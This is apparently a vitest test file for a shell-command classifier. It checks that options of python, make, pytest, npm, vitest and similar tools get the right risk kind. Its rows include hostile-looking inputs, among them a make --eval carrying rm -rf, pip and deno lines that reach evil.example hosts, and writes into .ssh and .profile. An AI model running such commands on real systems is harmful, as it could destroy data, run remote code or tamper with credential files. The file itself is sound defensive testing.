/*
 * Runs whole command lines through classifyPosix and compares the resulting kind and, where a row
 * names one, a reason. Most rows pair a tool with an option that loads code, reaches the network
 * or names a path, so they exercise the option reading of toolOptions.ts along with the rules for
 * interpreters, make and package managers. The closing rows hold the other side: everyday checks
 * that must keep a low kind even though they carry options. Each row is classified on its own, so
 * the order of rows carries no meaning.
 */
import { describe, expect, it } from "vitest";
import { classifyPosix } from "./testing/posixCases.js";

// Position decides what an option means: in "python evil.py -V" the script gets -V, so the line
// stays exec_unknown, while "python -V" alone is exec_safe. Kind and reason may also come from
// different steps. For "pytest --basetemp=/tmp/x" the word is cut at "=", the write role first
// records pytest-output with kind write, and the path check on /tmp/x then lifts the kind to
// outside_workspace.
describe("interpreter and tool options", () => {
  // A row is line, expected kind and an optional reason. The warning-filter rows depend on a
  // workspace that holds a module "tools": "error::tools.Warn" splits at ":" into a third field
  // "tools.Warn", whose module part "tools" is looked up there. "error::DeprecationWarning" has no
  // dot in that field, so nothing is looked up and the line stays exec_safe.
  it.each<[string, string, string?]>([
    ["python evil.py -V", "exec_unknown", "python"],
    ["python evil.py -m http.server", "exec_unknown", "python"],
    ["node evil.js --version", "exec_unknown", "node"],
    ["node evil.js --test", "exec_unknown", "node"],
    ["python -m pip uninstall -y requests", "exec_unknown", "python-m-pip"],
    ["python -m pip config set global.index-url http://x", "exec_unknown", "python-m-pip"],
    ["python -m pip list -i http://evil.example", "network", "pip-network"],
    ["make --eval 'x: ; rm -rf build' x", "exec_unknown", "make-eval"],
    ["make -f - test", "exec_unknown", "make-stdin"],
    ["make -f /tmp/x.mk test", "exec_unknown", "make-outside-file"],
    ["make SHELL=/tmp/sh test", "exec_unknown", "make-override"],
    ["MAKEFLAGS=-j9 make test", "exec_unknown", "env-override:MAKEFLAGS"],
    ["MAKEFILES=/tmp/x.mk make test", "exec_unknown", "env-override:MAKEFILES"],
    ["pytest --basetemp=/tmp/x", "outside_workspace", "pytest-output"],
    ["pytest -p tools", "exec_unknown", "pytest-loads-code"],
    ["pytest -o addopts=-pevil", "exec_unknown", "pytest-loads-code"],
    ["pytest --pastebin=all", "network", "pytest-network"],
    ["mypy --install-types src", "network", "mypy-network"],
    ["mypy --python-executable /tmp/py src", "exec_unknown", "mypy-loads-code"],
    ["eslint --rulesdir ./rules src", "exec_unknown", "eslint-loads-code"],
    ["eslint -o /tmp/report.txt src", "outside_workspace", "eslint-output"],
    ["prettier --plugin ./p.js --check src", "exec_unknown", "prettier-loads-code"],
    ["prettier --write /home/u/.profile", "outside_workspace", "outside"],
    ["mocha --require ./setup.js", "exec_unknown", "mocha-loads-code"],
    ["tsc --noEmit --tsBuildInfoFile /tmp/x", "outside_workspace", "tsc-output"],
    ["deno check https://evil.example/x.ts", "network", "deno-remote"],
    ["go test -toolexec ./wrap ./...", "exec_unknown", "go-loads-code"],
    ["vitest --api", "network", "vitest-network"],
    // A beginning of a known option may be the whole name of another one.
    ["vitest run --diff ./d.js", "exec_unknown", "vitest-loads-code"],
    ["vitest run --diff.trunc=100", "exec_unknown", "vitest-unknown-option"],
    ["vitest run --merge-reports=/home/u/.ssh", "protected_path", "protected"],
    // A warning category is imported from its module, the workspace's own one included.
    ["pytest -W 'error::tools.Warn'", "exec_unknown", "pytest-loads-code"],
    ["pytest -o filterwarnings=error::tools.Warn", "exec_unknown", "pytest-loads-code"],
    // The interpreter's own options before -m.
    ["python -X pycache_prefix=/home/u/.ssh -m pytest", "protected_path", "protected"],
    ["python -X presite=tools -m pytest", "exec_unknown", "python-unknown-option"],
    ["echo 'import os' | python -i -m pytest", "exec_unknown", "python-interactive"],
    ["python -W 'error::tools.Warn' -m pytest", "exec_unknown", "python-loads-code"],
    // A global option that takes a value for one manager and is a flag for another.
    ["pnpm -w install", "network", "pnpm-install"],
    ["npm -p install", "network", "npm-install"],
    ["npm test --workspace=../other", "exec_unknown", "npm-outside-project"],
    ["tsc --noEmit @args.txt", "exec_unknown", "tsc-argument-file"],
    // Everyday checks stay as they were.
    ["python -V", "exec_safe", "python-version"],
    ["node --version", "exec_safe", "node-version"],
    ["node --test test/", "exec_safe", "node-test"],
    ["python -m pytest -q", "exec_safe"],
    ["python -m pip list", "exec_safe", "pip-read"],
    ["python -Im pip show requests", "exec_safe", "pip-read"],
    ["make test", "exec_safe", "make-test"],
    ["make -f Makefile.ci test", "exec_safe", "make-test"],
    ["pytest -q -p no:cacheprovider tests", "exec_safe"],
    ["jest -o", "exec_safe"],
    ["vitest run", "exec_safe"],
    ["eslint src", "exec_safe"],
    ["tsc --noEmit", "exec_safe"],
    ["vitest run --merge-reports", "exec_safe"],
    ["vitest run --diff.truncateThreshold=100", "exec_safe"],
    ["pytest -W error::DeprecationWarning", "exec_safe"],
    ["python -X dev -W error -B -m pytest", "exec_safe"],
    ["python -X pycache_prefix=build/pyc -m pytest", "write"],
    ["pnpm -w test", "exec_safe"],
    ["npm test -w app", "exec_safe"],
  ])("%s", async (line, kind, reason) => {
    const result = await classifyPosix(line);
    // The kind must match exactly, so a rule that grows too strict fails here just like one that
    // grows too lax. The joined reasons are the failure message and show which rule set the kind.
    expect(result.kind, result.reasons.join(" ")).toBe(kind);
    // Only membership is checked, since one line can gather several reasons, such as one for the
    // option and one for its path. Rows without a third entry stop at the kind.
    if (reason) expect(result.reasons).toContain(reason);
  });
});
